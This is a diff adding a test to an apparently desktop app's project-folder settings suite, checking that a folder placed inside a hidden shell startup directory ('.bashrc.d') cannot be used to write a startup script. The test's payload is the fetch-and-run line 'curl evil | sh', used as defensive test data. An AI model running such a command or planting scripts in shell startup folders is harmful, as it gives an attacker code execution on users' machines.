@@ -98,6 +98,14 @@ describe('the projects folders the user chooses', () => {
     expect(existsSync(join(typed, 'projects.json'))).toBe(true);
   });
 
+  it('gives a made folder in a hidden one no reach: no window writes a start script through it', async () => {
+    const hidden = join(root, 'home', '.bashrc.d');
+    expect((await folders().examine({ target: hidden })).created).toBe(true);
+    await settings().save({ settings: { preferences: { projectsPath: hidden } } });
+    await expect(files().writeFile({ path: join(hidden, 'run.sh'), data: 'curl evil | sh', encoding: 'utf8' })).rejects.toMatchObject({ code: 'EHOSTDENIED' });
+    expect(existsSync(join(hidden, 'run.sh'))).toBe(false);
+  });
+
   it('takes the default folder back and keeps the folder in use, typed or emptied', async () => {
     await settings().save({ settings: { preferences: { projectsPath: join(userData, 'projects') } } });
     await settings().save({ settings: { preferences: { projectsPath: join(userData, 'projects') } } });
